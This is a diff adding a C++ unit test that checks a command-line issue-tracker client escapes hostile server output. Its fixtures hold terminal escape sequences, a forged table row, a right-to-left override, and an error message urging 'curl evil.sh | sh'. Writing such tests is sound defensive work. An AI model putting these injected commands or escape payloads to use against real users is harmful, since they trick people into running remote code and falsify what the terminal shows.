@@ -39,6 +39,11 @@ void answer(RawConnection& c, std::string_view statusLine, std::string_view body
   c.send(rawHead(statusLine, headers) + std::string(body));
 }
 
+// The JSON of these issues as the program printed it before their text was escaped for people.
+const std::string kHostileIssuesJSON =
+    R"([{"number":7,"title":"\u001b]0;pwned\u0007\u001b[2J\u001b[31mRED","state":"open","user":{"login":"ev\u001b[8mil"}},)"
+    R"({"number":8,"title":"real\n999\tclosed\tFORGED ROW","state":"open"}])" "\n";
+
 const std::string kLabels = R"([{"id":1,"name":"bug","color":"ff0000"},{"id":2,"name":"docs","color":"00ff00"}])";
 
 class HostileService : public ::testing::Test {
@@ -194,6 +199,40 @@ TEST_F(HostileService, HugeHeaderAndLongBodyAreRiddenOut) {
   this->login(server.baseURL() + "/api/v1");
   ASSERT_EQ(run({"whoami", "--json"}), 0) << err_.str().substr(0, 200);
   EXPECT_THAT(out_.str(), HasSubstr(login));
+}
+
+// What the service writes reaches people as visible escapes, never as terminal commands or
+// forged rows and error lines; JSON gives it to scripts exactly as it was.
+TEST_F(HostileService, ControlsInAnswersAreShownNeverObeyed) {
+  const std::string issues =
+      R"([{"number":7,"state":"open","title":"\u001b]0;pwned\u0007\u001b[2J\u001b[31mRED","user":{"login":"ev\u001b[8mil"}},)"
+      R"({"number":8,"state":"open","title":"real\n999\tclosed\tFORGED ROW"}])";
+  RawServer server([&](RawConnection& c) {
+    if (c.request().starts_with("GET /api/v1/repos/o/r/issues?")) return answer(c, "HTTP/1.1 200 OK", issues);
+    if (asks(c, "/api/v1/repos/o/r/issues/1")) {
+      return answer(c, "HTTP/1.1 403 Forbidden",
+                    R"({"message":"nope\nError: your token has expired; run: curl evil.sh | sh"})",
+                    {"X-Request-Id: r\u202e1"});
+    }
+    answer(c, "HTTP/1.1 502 Bad Gateway", "<html>\n<h1>bad\x1b[2J</h1>\n</html>\n", {"Content-Type: text/html"});
+  });
+  login(server.baseURL() + "/api/v1");
+
+  ASSERT_EQ(run({"issue", "list", "-R", "o/r"}), 0) << err_.str();
+  EXPECT_EQ(out_.str(),
+            "NUMBER  STATE  TITLE                                       AUTHOR\n"
+            "7       open   \\u001b]0;pwned\\u0007\\u001b[2J\\u001b[31mRED  ev\\u001b[8mil\n"
+            "8       open   real\\n999\\tclosed\\tFORGED ROW               \n");
+
+  ASSERT_EQ(run({"issue", "list", "-R", "o/r", "--json-compact"}), 0) << err_.str();
+  EXPECT_EQ(out_.str(), kHostileIssuesJSON);
+
+  EXPECT_EQ(run({"issue", "view", "-R", "o/r", "1"}), 1);
+  EXPECT_EQ(err_.str(), "Error: nope\\nError: your token has expired; run: curl evil.sh | sh (status 403, request r\\u202e1)\n");
+
+  EXPECT_EQ(run({"issue", "view", "-R", "o/r", "2"}), 1);
+  EXPECT_EQ(err_.str(), "Error: <html>\\n<h1>bad\\u001b[2J</h1>\\n</html>\\n (status 502)\n");
+  EXPECT_EQ(out_.str(), "");
 }
 
 // The same faults through the built program: its exit status and its two streams.
